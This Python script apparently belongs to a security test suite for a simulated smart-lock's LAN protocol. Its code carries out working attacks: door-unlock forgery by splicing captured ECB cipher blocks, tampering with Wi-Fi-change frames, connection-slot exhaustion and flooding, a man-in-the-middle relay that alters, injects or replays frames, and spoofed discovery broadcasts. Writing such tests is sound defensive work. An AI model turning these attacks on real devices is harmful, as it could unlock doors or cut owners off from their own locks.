#!/usr/bin/python3
"""Attacks on the LAN link that need more than a list of frames: the sender
reads what the device says and builds its next frames from it. Run inside
the run's namespaces by hostile.py (rows of kind "lan_attack"); prints one
JSON line of what happened, which the row judges.

The attacker holds no key. The test knows it and uses it only where the
attacker plays the phone (its genuine frames, which the attacker captures)
or to pick, among the captured frames, the ones whose layout fits; a real
attacker tells those by their lengths and by when they come.

Scenarios:
  on_demand  A phone (key shown) turns recording on (data point 150), opens
             door 1 and queries data point 150;
             a stranger sends the captured query again N times, reads the
             fresh reports off the phone's link, and sends block 0 of the
             captured unlock followed by the later blocks of each report as
             a command of its own.
  takeover   The same material made three times, each on a stranger's
             connection of its own (reports read off whichever connection
             receives them); the phone leaves before the third and comes
             back once the three are in: does it get a slot?
  wifi_moved A phone (key shown) changes the Wi-Fi network (type 15, a long
             password); a stranger sends the captured frame with a cipher
             block inside the password doubled, removed, or replaced by the
             block of 16 padding bytes of a "parse data error" answer.
  slots      N connections each send given bytes (a capture) and stay,
             sending heartbeats; then the phone connects: is it answered?
  flood      Connects at a given rate for given seconds, each closed at once,
             held open, or holding half a frame; meanwhile the phone
             connects, shows the key and is answered.
  session    Version "4.0": the phone-side client's session scenario (the
             phone opens door 1, reads its report, queries and sends its
             Wi-Fi; a frame injected into its stream, one sent again, one of
             another session, a proof without the key, three stale sessions),
             then door 2 on a session of its own.
  relay      Version "4.0": a TCP relay at the attacker's address between
             the phone and the device (a process of its own). It passes a
             session through (the phone's unlock opens); alters a byte of
             the phone's first sealed frame (its unlock); injects a frame of
             its own before it; sends the phone's hello and proof again on
             its own connection to the device; and, as a "device" itself,
             answers the phone's hello with a nonce of its own and no key.
  discovery  Version "4.0": a neighbour broadcasts announcements of "3.3"
             and "3.1" unsigned, of "4.0" unsigned, signed with a wrong key,
             or the device's own with the attacker's address: the phone's
             client follows the device's signed one (also once its own
             setting is "3.1") and its unlock opens; nothing connects to the
             attacker's address.
"""
import argparse
import base64
import hashlib
import hmac
import json
import multiprocessing
import os
import re
import resource
import selectors
import socket
import struct
import sys
import threading
import time
import zlib

HERE = os.path.dirname(os.path.abspath(__file__))
sys.path.insert(0, os.path.join(HERE, "..", "..", "tools", "cloudsim"))
sys.path.insert(0, os.path.join(HERE, "..", "..", "tools", "appsim"))
import payload_codec as codec  # noqa: E402
import lan_client as lc  # noqa: E402

UNLOCK = '{"dps":{"241":true}}'
RECORD_ON = '{"dps":{"150":true}}'
QUERY = b'{"dpId":[150]}'
# A report whose block 0 is '{"dps":{"NNN":tr': its later blocks under a
# captured unlock's block 0 make '{"dps":{"241":true...'.
FITS = re.compile(r'^\{"dps":\{"\d{3}":true')


class Phone:
    """The owner's genuine frames, in the version the device speaks."""

    def __init__(self, a):
        self.a = a
        self.seq = 0
        self.last_t = 0

    def key_args(self):
        return argparse.Namespace(host=self.a.host, local_key=self.a.local_key, app_key3="",
                                  version=self.a.version)

    def show_key(self, link):
        try:
            return bool(lc.show_key(link, self.key_args()))
        except (AssertionError, OSError, TimeoutError) as exc:
            return "error: %s" % exc

    def command(self, data, t=None):
        self.seq += 1
        if t is None:
            t = max(int(time.time()), self.last_t + 1)
            self.last_t = t
        return codec.pack(self.a.local_key, self.a.version, codec.LAN, data, seq=self.seq, t=t)

    def ecb(self, text):
        return lc.ecb(codec.key_of(self.a.local_key), text, True)


def cipher_of(version, payload):
    """(head, cipher) of a codec payload: format A's head carries its
    signature, format B's its sequence and source."""
    if version in codec.FORMAT_A:
        return payload[:19], base64.b64decode(payload[19:])
    return payload[:15], payload[15:]


def payload_of(version, head, cipher):
    return head + (base64.b64encode(cipher) if version in codec.FORMAT_A else cipher)


def plain(a, payload):
    try:
        return codec.parse(a.local_key, a.version, codec.LAN, payload)["text"]
    except (codec.CodecError, ValueError, UnicodeDecodeError):
        return ""


class Links:
    """Connections whose frames are all kept, read as they come."""

    def __init__(self, host):
        self.host = host
        self.links = {}
        self.frames = {}

    def open(self, name):
        self.links[name] = lc.Link(self.host)
        self.frames[name] = []
        return self.links[name]

    def close(self, name):
        link = self.links.pop(name, None)
        if link is not None:
            link.s.close()

    def poll(self, wait=0.3):
        """Reads what every open connection has, for about wait seconds."""
        end = time.time() + wait
        while True:
            for name, link in list(self.links.items()):
                try:
                    while True:
                        self.frames[name].append(link.frame(0.02))
                except TimeoutError:
                    pass
                except (ConnectionError, OSError, AssertionError):
                    self.frames[name].append(("closed",))
                    self.close(name)
            if time.time() >= end:
                return

    def answer(self, name, num, wait=lc.WAIT):
        """The answer to frame num on that connection (other frames kept)."""
        end = time.time() + wait
        while time.time() < end:
            for fr in self.frames.get(name, []):
                if fr[0] == num and fr[1] != 8:
                    self.frames[name].remove(fr)
                    return fr
                if fr == ("closed",):
                    return fr
            if name not in self.links:
                return ("closed",)
            self.poll(0.1)
        return ("timeout",)

    def reports(self, name):
        return [fr[3] for fr in self.frames.get(name, []) if fr[0:2] == (0, 8)]


def capture_material(a, links, phone):
    """The phone's unlock and query, as captured: (unlock payload, query
    data, the unlock's answer)."""
    p = links.open("phone")
    shown = phone.show_key(p)
    # The owner turns recording on: data point 150 is reported true since.
    p.send(lc.app_frame(40, 7, phone.command(RECORD_ON)))
    links.answer("phone", 40)
    unlock = phone.command(UNLOCK)
    p.send(lc.app_frame(41, 7, unlock))
    ans = links.answer("phone", 41)
    query = phone.ecb(QUERY)
    p.send(lc.app_frame(42, 18, query))
    links.answer("phone", 42)
    # The reports of this second are past: one of them is the device's own
    # report of the opening, and a forgery under its stamp would be that.
    time.sleep(2.0)
    links.poll(0.2)
    links.frames["phone"] = []
    return unlock, query, ans, shown


def answer_text(a, fr):
    """An answer as [fr_num, type, ret_code, its error text]."""
    if len(fr) < 4:
        return list(fr)
    text = ""
    if fr[2] != 0 and fr[3]:
        try:
            text = lc.ecb(codec.key_of(a.local_key), fr[3], False).decode(errors="replace")
        except (ValueError, IndexError):
            text = fr[3].hex()
    return [fr[0], fr[1], fr[2], text]


def fit_of(a, payload):
    """A report's layout, its stamp and sequence left out (what a listener tells from its size)."""
    return re.sub(r'"(t|s)":\d+', '"\\1":N', plain(a, payload))


def forge_from_reports(a, unlock, reports, used):
    """Forged commands: the unlock's block 0 over each fitting report's later blocks."""
    _, uc = cipher_of(a.version, unlock)
    out = []
    for r in reports:
        if r in used or not FITS.match(plain(a, r)):
            continue
        used.add(r)
        head, c = cipher_of(a.version, r)
        out.append(payload_of(a.version, head, uc[:16] + c[16:]))
    return out


def make_fresh(a, links, who, query, readers, used, unlock, tries):
    """The stranger `who` sends the captured query again until a fitting
    report reaches one of readers; its forged commands, sent on `who`."""
    made, answers = 0, []
    for i in range(tries):
        links.links[who].send(lc.app_frame(70 + i, 18, query))
        links.answer(who, 70 + i, wait=10)
        links.poll(0.5)
        reports = [r for name in readers for r in links.reports(name)]
        got = forge_from_reports(a, unlock, reports, used)
        made += len(got)
        # The newest: its stamp was met last.
        for forged in got[-1:]:
            links.links[who].send(lc.app_frame(90 + i, 7, forged))
            fr = links.answer(who, 90 + i, wait=10)
            answers.append(fr[2] if len(fr) > 2 else fr[0])
            if len(fr) > 3 and fr[2] != 0:
                print("refused: %s" % answer_text(a, fr)[3], file=sys.stderr, flush=True)
        if 0 in answers:
            break
    return made, answers


def scenario_on_demand(a):
    phone = Phone(a)
    links = Links(a.host)
    unlock, query, ans, shown = capture_material(a, links, phone)
    links.open("stranger")
    used = set()
    forged, answers = make_fresh(a, links, "stranger", query, ["phone", "stranger"], used, unlock, a.count)
    links.poll(0.5)
    out = {"shown": shown, "unlock_answer": answer_text(a, ans), "forged": forged, "answers": answers,
           "phone_reports": len(links.reports("phone")), "stranger_reports": len(links.reports("stranger")),
           "fitting_reports": len(used), "reports_seen": sorted({fit_of(a, r) for r in links.reports("phone")})}
    print(json.dumps(out), flush=True)


def heartbeats(links, names, num=77):
    """A heartbeat on each named connection: True where answered."""
    out = {}
    for name in names:
        if name not in links.links:
            out[name] = False
            continue
        try:
            links.links[name].send(lc.app_frame(num, 9))
        except OSError:
            out[name] = False
            continue
        fr = links.answer(name, 0, wait=10)
        out[name] = len(fr) > 2 and fr[1] == 9
    return out


def phone_comes(a, links, phone, name="phone2"):
    """A phone connects: answered (a heartbeat), and whether its key was taken."""
    try:
        links.open(name)
    except OSError as exc:
        return {"answered": False, "error": str(exc)}
    shown = phone.show_key(links.links[name]) if name in links.links else False
    hb = heartbeats(links, [name])[name]
    return {"answered": hb, "shown": shown}


def scenario_takeover(a):
    phone = Phone(a)
    links = Links(a.host)
    unlock, query, _, shown = capture_material(a, links, phone)
    used = set()
    taken = []
    for i in range(3):
        who = "s%d" % i
        if i == 2:
            links.close("phone")  # the phone app closes; the third stranger takes its place
            links.poll(0.3)
        links.open(who)
        readers = [n for n in links.links if n != who] + [who]
        forged, answers = make_fresh(a, links, who, query, readers, used, unlock, a.count)
        taken.append({"forged": forged, "answers": answers})
    strangers = [n for n in links.links if n.startswith("s")]
    held = heartbeats(links, strangers)
    back = phone_comes(a, links, phone)
    after = heartbeats(links, strangers, num=78)
    out = {"shown": shown, "strangers": taken, "held_before": held, "phone": back, "held_after": after}
    print(json.dumps(out), flush=True)


def scenario_wifi_moved(a):
    phone = Phone(a)
    links = Links(a.host)
    p = links.open("phone")
    shown = phone.show_key(p)
    # '{"ssid":"HS-mv","passwd":"' is 26 bytes: a password of 38 holds
    # blocks 2 and 3 (bytes 32 to 63) wholly.
    text = '{"ssid":"HS-mv","passwd":"%s"}' % a.passwd
    first = phone.ecb(text.encode())
    p.send(lc.app_frame(61, 15, first))
    ans = links.answer("phone", 61)
    # The padding block of an answer: any undecryptable frame is answered
    # "parse data error" under the key, 16 bytes and a block of padding.
    s = links.open("stranger")
    s.send(lc.app_frame(62, 18, b"not a cipher text"))
    err = links.answer("stranger", 62, wait=10)
    pad = err[3][16:32] if len(err) > 3 and len(err[3]) == 32 else None
    blocks = [first[i:i + 16] for i in range(0, len(first), 16)]
    variants = {"doubled": blocks[:3] + blocks[2:], "removed": blocks[:2] + blocks[3:]}
    if pad is not None:
        variants["padding"] = blocks[:2] + [pad] + blocks[3:]
    answers = {}
    for k, (name, bl) in enumerate(variants.items()):
        links.links["stranger"].send(lc.app_frame(63 + k, 15, b"".join(bl)))
        fr = links.answer("stranger", 63 + k, wait=10)
        answers[name] = fr[2] if len(fr) > 2 else fr[0]
    out = {"shown": shown, "first": ans[2] if len(ans) > 2 else ans[0], "padding_block": pad is not None,
           "answers": answers}
    print(json.dumps(out), flush=True)


def scenario_slots(a):
    phone = Phone(a)
    links = Links(a.host)
    sent = []
    for i, hexed in enumerate(json.loads(a.frames)):
        name = "s%d" % i
        links.open(name)
        links.links[name].send(bytes.fromhex(hexed))
        fr = links.answer(name, json.loads(a.nums)[i], wait=10)
        sent.append(fr[2] if len(fr) > 2 else fr[0])
    strangers = list(links.links)
    held = heartbeats(links, strangers)
    back = phone_comes(a, links, phone)
    print(json.dumps({"answers": sent, "held_before": held, "phone": back}), flush=True)


class Flood:
    """Connections at a rate, each closed at once, held open, or holding
    half a frame, with non-blocking connects, from a process of its own: the
    attacker is another machine, and a loop in this interpreter would starve
    the phone's client of it (a phone late with its first frame because the
    flood held the interpreter, not because the device kept it out)."""

    def __init__(self, a):
        self.a = a
        self._made = multiprocessing.Value("q", 0)
        self._connected = multiprocessing.Value("q", 0)
        self._failed = multiprocessing.Value("q", 0)
        self._ended = multiprocessing.Value("d", 0.0)
        self.stop = multiprocessing.Event()
        self.thread = multiprocessing.get_context("fork").Process(target=self.run, daemon=True)

    made = property(lambda self: self._made.value)
    connected = property(lambda self: self._connected.value)
    failed = property(lambda self: self._failed.value)
    # time.monotonic() when the flood ended, None while it runs.
    ended = property(lambda self: self._ended.value or None)

    def run(self):
        sel = selectors.DefaultSelector()
        half = lc.app_frame(5, 9)[:12]
        start = time.monotonic()
        end = start + self.a.seconds
        made = connected = failed = 0
        kept = []
        while not self.stop.is_set():
            now = time.monotonic()
            if now >= end:
                break
            due = int((now - start) * self.a.rate) - made
            for _ in range(max(0, min(due, 200))):
                s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
                s.setblocking(False)
                try:
                    if self.a.source:
                        s.bind((self.a.source, 0))
                    s.connect_ex((self.a.host, lc.PORT))
                    sel.register(s, selectors.EVENT_WRITE)
                except OSError:
                    s.close()
                    failed += 1
                made += 1
            for key, _ in sel.select(timeout=0.001):
                s = key.fileobj
                sel.unregister(s)
                if s.getsockopt(socket.SOL_SOCKET, socket.SO_ERROR) != 0:
                    failed += 1
                    s.close()
                    continue
                connected += 1
                if self.a.mode == "closed":
                    s.close()
                else:
                    if self.a.mode == "half":
                        try:
                            s.send(half)
                        except OSError:
                            pass
                    kept.append(s)
            self._made.value, self._connected.value, self._failed.value = made, connected, failed
        self._ended.value = time.monotonic()
        for key in list(sel.get_map().values()):
            key.fileobj.close()
        # Held until told: the connections stay open while the phone is judged.
        self.stop.wait()
        for s in kept:
            s.close()

    def close(self):
        self.stop.set()
        self.thread.join()


def scenario_flood(a):
    soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
    resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))
    phone = Phone(a)
    flood = Flood(a)
    flood_began = time.monotonic()
    flood.thread.start()
    # The phone comes once the flood has turned over more connections than
    # the device keeps without the key, not after a time a loaded machine
    # may spend before the flood is under way.
    while flood.connected < a.turned:
        if flood.ended is not None:
            print(json.dumps({"error": "the flood ended after %d connections, before %d"
                              % (flood.connected, a.turned)}), flush=True)
            flood.close()
            return
        time.sleep(0.01)
    links = Links(a.host)
    began = time.monotonic()
    got = phone_comes(a, links, phone, "phone")
    answered_at = time.monotonic()
    got["seconds"] = round(answered_at - began, 3)
    # Answered while the flood still ran (not once it was over).
    got["during_flood"] = flood.ended is None or answered_at < flood.ended
    flood_rate = flood.made / max(0.001, answered_at - flood_began)
    flood.close()
    links.close("phone")
    out = {"phone": got, "made": flood.made, "connected": flood.connected, "failed": flood.failed,
           "rate_until_answered": round(flood_rate), "limit_nofile": hard}
    print(json.dumps(out), flush=True)


def scenario_session(a):
    b = argparse.Namespace(host=a.host, local_key=a.local_key, app_key3="", dps=UNLOCK, ssid=a.ssid,
                           passwd=a.passwd)
    lc.scenario_session(b)
    link = lc.Link(a.host, key=lc.stage_key(b))
    link.send(lc.app_frame(45, 7, codec.pack(a.local_key, lc.SESSION_VERSION, codec.LAN, '{"dps":{"242":true}}',
                                             seq=2, t=int(time.time()))))
    _, _, ret, _ = lc.command_answer(link)
    print(json.dumps({"failed": lc.FAILED, "second_door": ret}), flush=True)


def device_frame(num, tp, ret, data):
    """A frame as the device sends it (a ret_code word after len)."""
    body = struct.pack(">IIIII", lc.HEAD, num, tp, len(data) + 12, ret) + data
    return body + struct.pack(">II", zlib.crc32(body) & 0xFFFFFFFF, lc.TAIL)


def cut_frames(buf):
    """(whole frames, the rest) of a byte stream of app or device frames."""
    out = []
    while len(buf) >= 16:
        ln = struct.unpack_from(">I", buf, 12)[0]
        if len(buf) < ln + 16:
            break
        out.append(buf[: ln + 16])
        buf = buf[ln + 16 :]
    return out, buf


def altered(frame):
    """The frame with one bit of its data flipped and its CRC made right,
    as an on-path attacker without the key can."""
    ln = struct.unpack_from(">I", frame, 12)[0]
    body = bytearray(frame[: ln + 8])
    body[16] ^= 0x01
    return bytes(body) + struct.pack(">II", zlib.crc32(body) & 0xFFFFFFFF, lc.TAIL)


class Relay:
    """One phone's connection relayed to the device by a process of its own,
    frame by frame. mode: "pass" (as it is), "alter" (the phone's third
    frame, its first sealed one, altered), "inject" (a frame of the
    relay's own before it), "steal" (passes the session through and sends
    the phone's hello and proof again on a connection of its own),
    "spoof" (no device: the relay answers the hello with its own nonce and
    a proof made without the key). What it saw comes back as a dict."""

    def __init__(self, a, mode):
        self.a, self.mode = a, mode
        self.sock = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        self.sock.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
        self.sock.bind((a.source or "127.0.0.1", 0))
        self.sock.listen(1)
        self.addr = self.sock.getsockname()
        self.results = multiprocessing.get_context("fork").Queue()
        self.proc = multiprocessing.get_context("fork").Process(target=self.run, daemon=True)
        self.proc.start()

    def run(self):
        out = {"mode": self.mode, "phone_frames": []}
        try:
            phone, _ = self.sock.accept()
            phone.settimeout(lc.WAIT)
            if self.mode == "spoof":
                self.spoof(phone, out)
            else:
                self.relay(phone, out)
        except OSError as exc:
            out["error"] = "%s: %s" % (type(exc).__name__, exc)
        self.results.put(out)

    def spoof(self, phone, out):
        buf = b""
        while True:
            got = phone.recv(4096)
            if not got:
                break
            frames, buf = cut_frames(buf + got)
            for fr in frames:
                tp = struct.unpack_from(">I", fr, 8)[0]
                out["phone_frames"].append(tp)
                if tp == lc.HELLO:
                    phone.sendall(device_frame(1, lc.HELLO, 0, os.urandom(16) + os.urandom(32)))

    def relay(self, phone, out):
        device = socket.create_connection((self.a.host, lc.PORT), timeout=lc.WAIT)
        sel = selectors.DefaultSelector()
        sel.register(phone, selectors.EVENT_READ, "phone")
        sel.register(device, selectors.EVENT_READ, "device")
        bufs = {"phone": b"", "device": b""}
        taken = []
        done = False
        while not done:
            for key, _ in sel.select(timeout=lc.WAIT):
                try:
                    got = key.fileobj.recv(4096)
                except OSError:
                    got = b""
                if not got:
                    out["ended_by"] = key.data
                    done = True
                    break
                frames, bufs[key.data] = cut_frames(bufs[key.data] + got)
                for fr in frames:
                    if key.data == "device":
                        phone.sendall(fr)
                        continue
                    i = len(out["phone_frames"])
                    out["phone_frames"].append(struct.unpack_from(">I", fr, 8)[0])
                    taken.append(fr)
                    if i == 2 and self.mode == "alter":
                        fr = altered(fr)
                    elif i == 2 and self.mode == "inject":
                        device.sendall(lc.app_frame(struct.unpack_from(">I", fr, 4)[0], 7, os.urandom(len(fr) - 24)))
                    device.sendall(fr)
                    if i == 1 and self.mode == "steal":
                        out["stolen"] = self.replay_handshake(taken[0], taken[1])
        for s in (phone, device):
            s.close()

    def replay_handshake(self, hello, proof):
        """The phone's hello and proof on the relay's own connection: the
        device's answer to each and whether it ended the connection."""
        link = lc.Link(self.a.host, handshake=False)
        link.send_raw(hello)
        n, tp, ret, data = link.frame()
        link.send_raw(proof)
        try:
            answer = list(link.frame(10)[:3])
        except (ConnectionError, OSError, TimeoutError, AssertionError) as exc:
            answer = type(exc).__name__
        return {"hello": [n, tp, ret, len(data)], "proof": answer, "ended": answer == "ConnectionError"
                or lc.ended(link)}

    def result(self):
        try:
            return self.results.get(timeout=lc.WAIT)
        finally:
            self.proc.join(5)
            self.sock.close()


def phone_unlock(a, link, dps=UNLOCK, num=41):
    """The phone's unlock in its session: its answer [fr_num, type,
    ret_code], or how the session ended."""
    try:
        link.send(lc.app_frame(num, 7, codec.pack(a.local_key, lc.SESSION_VERSION, codec.LAN, dps,
                                                  seq=num, t=int(time.time()))))
        return list(lc.command_answer(link)[:3])
    except (ConnectionError, OSError, TimeoutError) as exc:
        return type(exc).__name__


def scenario_relay(a):
    b = argparse.Namespace(local_key=a.local_key, app_key3="")
    key = lc.stage_key(b)
    out = {}
    for mode in ("pass", "alter", "inject", "steal", "spoof"):
        relay = Relay(a, mode)
        got = out[mode] = {}
        phone = None
        try:
            phone = lc.Link(relay.addr[0], key=key, port=relay.addr[1])
            got["handshake"] = "ok"
            if mode == "steal":
                got["heartbeat"] = lc.heartbeat_answered(phone)
            else:
                got["unlock"] = phone_unlock(a, phone)
        except (AssertionError, ConnectionError, OSError, TimeoutError) as exc:
            got.setdefault("handshake", "%s: %s" % (type(exc).__name__, exc))
        finally:
            if phone is not None:
                phone.s.close()
        got["relay"] = relay.result()
    print(json.dumps(out), flush=True)


def announcement(key2, text):
    """A type-19 broadcast of text, as the device frames it."""
    return device_frame(0, 19, 0, lc.ecb(lc.md5_key(key2), text.encode(), True))


def signed(key, fields):
    """fields as the device signs them ("n" last, then "sig") under key."""
    text = json.dumps(fields, separators=(",", ":"))
    sig = hmac.new(key, text.encode(), hashlib.sha256).hexdigest()[:32]
    return text[:-1] + ',"sig":"%s"}' % sig


def scenario_discovery(a):
    b = argparse.Namespace(local_key=a.local_key, app_key3="", app_key2="rv8discoveryKey2")
    attacker = a.source or "127.0.0.1"
    fields = {"ip": a.host, "gwId": "spoofed", "active": 2, "ablilty": 0, "encrypt": True, "productKey": "spoofed",
              "version": lc.SESSION_VERSION, "token": True}
    spoofs = [dict(fields, version="3.3"), dict(fields, version="3.1", ip=attacker), dict(fields, version="3.3",
              ip=attacker), dict(fields, ip=attacker, n=1)]
    texts = [json.dumps(f, separators=(",", ":")) for f in spoofs]
    texts.append(signed(b"wrong-key-000000", dict(fields, ip=attacker, n=1)))
    # The attacker's "device": any connection to it is counted.
    trap = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    trap.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    trap.bind((attacker, lc.PORT))
    trap.listen(8)
    trap.settimeout(0.05)
    stop = threading.Event()
    sent = [0]

    def spoofer():
        s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        s.setsockopt(socket.SOL_SOCKET, socket.SO_BROADCAST, 1)
        while not stop.is_set():
            for text in texts:
                # Broadcast, and to the phone's own address in case the
                # broadcast is not looped back to it.
                for to in ("255.255.255.255", "127.0.0.1"):
                    try:
                        s.sendto(announcement(b.app_key2, text), (to, 6667))
                        sent[0] += 1
                    except OSError:
                        pass
            stop.wait(0.05)
        s.close()

    thread = threading.Thread(target=spoofer, daemon=True)
    thread.start()
    out = {"sent": 0, "picks": []}
    try:
        phone = lc.Discovery(b)
        for least in (lc.SESSION_VERSION, "3.1"):
            msg = phone.pick(least, lc.WAIT)
            pick = {"least": least, "version": msg and msg["version"], "ip": msg and msg["ip"],
                    "signed": bool(msg and msg["_signed"]), "ignored": dict(phone.ignored)}
            phone.ignored = {k: 0 for k in phone.ignored}
            if msg is not None and msg["version"] == lc.SESSION_VERSION:
                try:
                    link = lc.Link(msg["ip"], key=lc.stage_key(b))
                    pick["unlock"] = phone_unlock(a, link, num=41 + len(out["picks"]),
                                                  dps=UNLOCK if not out["picks"] else '{"dps":{"242":true}}')
                    link.s.close()
                except (AssertionError, ConnectionError, OSError, TimeoutError) as exc:
                    pick["unlock"] = "%s: %s" % (type(exc).__name__, exc)
            out["picks"].append(pick)
            if msg is not None:
                # The device's own announcement with the attacker's address.
                real = {k: v for k, v in msg.items() if not k.startswith("_") and k != "sig"}
                texts.append(signed(lc.stage_key(b), real).replace('"ip":"%s"' % real["ip"], '"ip":"%s"' % attacker))
    finally:
        stop.set()
        thread.join()
    out["sent"] = sent[0]
    out["device_ip"] = a.host
    trapped = 0
    try:
        while True:
            trap.accept()[0].close()
            trapped += 1
    except OSError:
        pass
    trap.close()
    out["attacker_connections"] = trapped
    print(json.dumps(out), flush=True)


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("scenario")
    ap.add_argument("--host", required=True)
    ap.add_argument("--local-key", required=True)
    ap.add_argument("--version", required=True, help="the LAN version the device announces")
    ap.add_argument("--count", type=int, default=5, help="captured queries sent again at most, per forgery")
    ap.add_argument("--passwd", default="", help="wifi_moved: the phone's password (38 bytes); session: its Wi-Fi's")
    ap.add_argument("--ssid", default="", help="session: the phone's Wi-Fi network")
    ap.add_argument("--frames", default="[]", help="slots: the hex bytes each connection sends")
    ap.add_argument("--nums", default="[]", help="slots: the fr_num of each connection's frame")
    ap.add_argument("--rate", type=float, default=1000.0)
    ap.add_argument("--seconds", type=float, default=15.0)
    ap.add_argument("--turned", type=int, default=300,
                    help="flood: connections the flood has made before the phone comes (the device keeps 253 without the key)")
    ap.add_argument("--mode", choices=("closed", "held", "half"), default="closed")
    ap.add_argument("--source", default="", help="flood: the attacker's own address (another machine's)")
    a = ap.parse_args()
    try:
        globals()["scenario_" + a.scenario](a)
    except Exception as exc:  # what could not finish is reported, and judged failed
        print(json.dumps({"error": "%s: %s" % (type(exc).__name__, exc)}), flush=True)
        return 1
    return 0


if __name__ == "__main__":
    sys.exit(main())
